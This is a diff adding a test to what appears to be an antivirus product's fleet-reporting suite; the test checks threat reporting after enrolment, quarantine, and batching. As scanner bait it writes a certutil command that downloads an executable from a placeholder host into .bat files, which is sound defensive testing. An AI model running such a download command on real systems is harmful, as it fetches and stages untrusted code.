@@ -1,6 +1,6 @@
 import assert from "node:assert/strict";
-import { existsSync, mkdirSync, readFileSync, readdirSync, writeFileSync } from "node:fs";
-import { dirname, join } from "node:path";
+import { existsSync, mkdirSync, readFileSync, readdirSync, rmSync, writeFileSync } from "node:fs";
+import { basename, dirname, join } from "node:path";
 import test from "node:test";
 import { setTimeout as wait } from "node:timers/promises";
 import { CloudService } from "../cloud/service.mjs";
@@ -126,6 +126,42 @@ test("each order of the company's console gets its true answer", async (t) => {
   ]) {
     assert.deepEqual(await member.order(order), [ok, detail]);
   }
+});
+
+test("the console hears of every threat since joining, and of none before", async (t) => {
+  const member = await Member.join(t);
+  const suspicious = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
+  const scan = async () => {
+    await member.call("start_scan", { scanType: "quick" });
+    await member.until("a scan", async () => (await member.call("get_scan_progress")).status !== "scanning");
+  };
+  const told = ({ threats }) => threats.map(({ path, action }) => `${basename(path)} ${action}`);
+
+  // It looks at the same files, and may be done with them only after joining.
+  await member.call("toggle_real_time_protection", { enabled: false });
+  await member.call("fleet_leave");
+  const before = member.file("Downloads/before.bat", suspicious);
+  await scan();
+  await member.call("fleet_enroll", { enrollmentKey: "harbour" });
+  member.seen = member.cloud.computers[1];
+  assert.deepEqual(told(await member.report()), []);
+  rmSync(before); // found again, it would be a new threat
+
+  member.file("Downloads/after.bat", suspicious);
+  await scan();
+  const found = await member.report();
+  assert.deepEqual(told(found), ["after.bat reported"]);
+  assert.deepEqual(found.file_states, [{ ref: found.threats[0].ref, state: "needs_action" }]);
+  const { threats } = await member.call("get_scan_progress");
+  await member.call("quarantine_reported_threat", { threatId: threats.find(({ path }) => path.endsWith("after.bat")).id });
+  const settled = await member.report();
+  assert.deepEqual(told(settled), ["after.bat quarantined"]);
+  assert.deepEqual(settled.file_states, [{ ref: found.threats[0].ref, state: "quarantined" }]);
+
+  for (let i = 0; i < 60; i++) member.file(`Downloads/${i}.bat`, suspicious);
+  await scan();
+  const sent = [await member.report(), await member.report()].map(told);
+  assert.deepEqual([sent[0].length, new Set([...sent[0], ...sent[1].slice(0, 10)]).size], [50, 60]);
 });
 
 test("however the program dies, no order is carried out twice and none stays unanswered", async (t) => {
